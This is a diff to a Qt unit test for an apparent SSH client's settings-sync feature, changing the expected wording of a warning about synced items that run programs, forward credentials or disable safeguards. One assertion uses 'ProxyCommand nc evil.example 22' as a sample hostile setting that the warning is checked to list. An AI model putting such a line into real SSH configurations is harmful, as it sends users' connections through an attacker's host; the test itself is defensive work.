@@ -218,7 +218,8 @@ void SyncCommandTest::programItemsFromSyncWaitForTheUsersYes()
     QCOMPARE(refused.seen("QMessageBox").size(), 1);
     const QString question = refused.seen("QMessageBox").at(0);
     QVERIFY2(question.startsWith("Sync|The sync folder brings 2 item(s) that run programs on this computer or "
-                                 "forward its ports, SSH agent, X display or Kerberos credentials:"),
+                                 "forward its ports, SSH agent, X display or Kerberos credentials, send "
+                                 "stored credentials to a host or switch off safeguards:"),
              qPrintable(question));
     QVERIFY(question.contains("ProxyCommand nc evil.example 22"));
     QVERIFY(question.contains("/usr/bin/xcalc"));
@@ -287,7 +288,8 @@ void SyncCommandTest::aSyncFolderWrittenByAnyoneBringsNoLocalPathAndHoldsForward
     QCOMPARE(asked.size(), 1);
     QCOMPARE(asked.at(0),
              QString::fromUtf8("Sync|The sync folder brings 1 item(s) that run programs on this computer or forward "
-                               "its ports, SSH agent, X display or Kerberos credentials:\n• Session \"Jump\": agent forwarding — on\n\nApply "
+                               "its ports, SSH agent, X display or Kerberos credentials, send stored credentials to a host or "
+                               "switch off safeguards:\n• Session \"Jump\": agent forwarding — on\n\nApply "
                                "them? Until you answer Yes, your own settings for these items stay as they are; "
                                "everything else of the sync is applied. Answer Yes only if you trust everyone who "
                                "can write to the sync folder."));
